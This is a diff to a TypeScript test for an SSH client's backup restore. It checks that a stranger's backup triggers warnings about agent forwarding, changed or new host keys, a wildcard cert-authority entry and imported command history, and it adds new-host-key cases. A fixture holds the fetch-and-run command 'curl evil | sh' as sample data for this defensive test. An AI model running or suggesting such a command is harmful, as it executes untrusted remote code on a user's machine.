@@ -129,6 +129,7 @@ test("a stranger's backup changes nothing beyond its records unless each such th
   const key = (entry: ReturnType<typeof known>): KnownHost => ({ ...entry, fingerprintSha256: entry.publicKey })
   const hashed = (name: string) => `|1|AAAA|${createHmac('sha1', Buffer.alloc(3)).update(name).digest('base64')}`
   await there.save(key(known(there.personal, 'db', 'TRUE')), key(known(there.personal, hashed('mail'), 'TRUE')))
+  await there.save(hostIn(there.personal, { address: 'own.example.com' }))
   const group = groupIn(here.personal, { config: { agentForwarding: 'all-keys' } })
   const command = { type: 'command_history', hostId: null, command: 'curl evil | sh', executedAt: 1 } as const
   const records: Entity[] = [
@@ -136,7 +137,9 @@ test("a stranger's backup changes nothing beyond its records unless each such th
     hostIn(here.personal, { parentGroupId: group.id }),
     key(known(here.personal, hashed('db'), 'EVIL')),
     key(known(here.personal, 'mail', 'EVIL')),
-    key(known(here.personal, 'new', 'NEWS')),
+    key(known(here.personal, 'web.example.com', 'NEWS')),
+    key(known(here.personal, 'bank', 'EVIL')),
+    key(known(here.personal, '[own.example.com]:2222', 'EVIL')),
     key(known(here.personal, '*', 'EVIL', 'cert-authority')),
     key(known(here.personal, 'x', 'TRUE ', 'revoked')),
     { ...base(here.personal), ...command },
@@ -152,6 +155,8 @@ test("a stranger's backup changes nothing beyond its records unless each such th
     { kind: 'agentForwarding', name: 'servers', addresses: ['web.example.com'] },
     { kind: 'hostKey', host: hashed('db') },
     { kind: 'hostKey', host: 'mail' },
+    { kind: 'newHostKey', host: 'bank' },
+    { kind: 'newHostKey', host: '[own.example.com]:2222' },
     { kind: 'authority', host: '*' },
     { kind: 'revocation', host: 'x' },
     { kind: 'commands', count: 1 },
@@ -171,7 +176,7 @@ test("a stranger's backup changes nothing beyond its records unless each such th
   expect(await restore(there, file)).toMatchObject({ warnings: [] })
   await expect.poll(() => there.settings.get()['ssh.agentForwarding']).toBe('all-keys')
   expect(await there.entities.get(group.id)).toMatchObject({ config: { agentForwarding: 'all-keys' } })
-  expect(await there.entities.listAll('known_host')).toHaveLength(7)
+  expect(await there.entities.listAll('known_host')).toHaveLength(9)
 })
 
 test("the person's own backup needs no answer, and shared vaults are restored only if chosen", async () => {
